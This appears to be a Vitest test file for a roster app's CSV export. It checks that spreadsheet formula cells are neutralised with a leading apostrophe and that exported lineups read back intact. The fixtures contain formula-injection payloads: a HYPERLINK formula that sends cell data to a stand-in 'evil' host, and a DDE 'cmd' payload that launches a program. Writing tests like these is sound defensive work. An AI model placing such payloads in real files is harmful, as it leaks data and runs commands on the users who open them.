import { describe, expect, it } from 'vitest';
import { csvText } from './csv.ts';
import { readRosterFile } from './roster/read.ts';
import { lineupCsv } from './roster/write.ts';

// Each cell as a player's name could hold it, and as it must stand in the file.
const CELLS: [unknown, string][] = [
  ['=HYPERLINK("http://evil/?"&A1,"x")', `"'=HYPERLINK(""http://evil/?""&A1,""x"")"`],
  ['+1', `"'+1"`],
  ['-', `"'-"`],
  ["-2+3+cmd|' /C calc'!A0", `"'-2+3+cmd|' /C calc'!A0"`],
  ['@SUM(1+1)', `"'@SUM(1+1)"`],
  ['\t=1+1', `"'\t=1+1"`],
  ['\r=1+1', `"'\r=1+1"`],
  ['=1+1\nsecond line', `"'=1+1\nsecond line"`],
  ['Ana = Captain', 'Ana = Captain'],
  ['07', '07'],
  ['Cruz, Ana', '"Cruz, Ana"'],
  [-12.5, '-12.5'],
];

describe('CSV cells a spreadsheet would run', () => {
  it.each(CELLS)('writes %j as %s', (cell, written) => {
    expect(csvText([[cell]])).toBe(written);
  });

  it('reads a lineup it exported back as it was written', () => {
    const columns = [
      { key: 'player_full_name', label: 'Player' },
      { key: 'jersey_number', label: 'Number' },
    ];
    const rows = [
      { player_full_name: '=HYPERLINK("http://evil/?"&A1,"x")', jersey_number: '-' },
      { player_full_name: 'Ana Cruz', jersey_number: '+1' },
      { player_full_name: '@Ben', jersey_number: '07' },
    ];
    const text = lineupCsv(columns, [{ name: 'Home', rows }]);
    const book = readRosterFile(new TextEncoder().encode(text), 'lineup.csv');
    if (!book.ok) throw new Error(book.message);
    expect(book.sheets[0].cells.filter((row) => row.some(Boolean))).toEqual([
      ['Player', 'Number'],
      ...rows.map((row) => [row.player_full_name, row.jersey_number]),
    ]);
  });
});
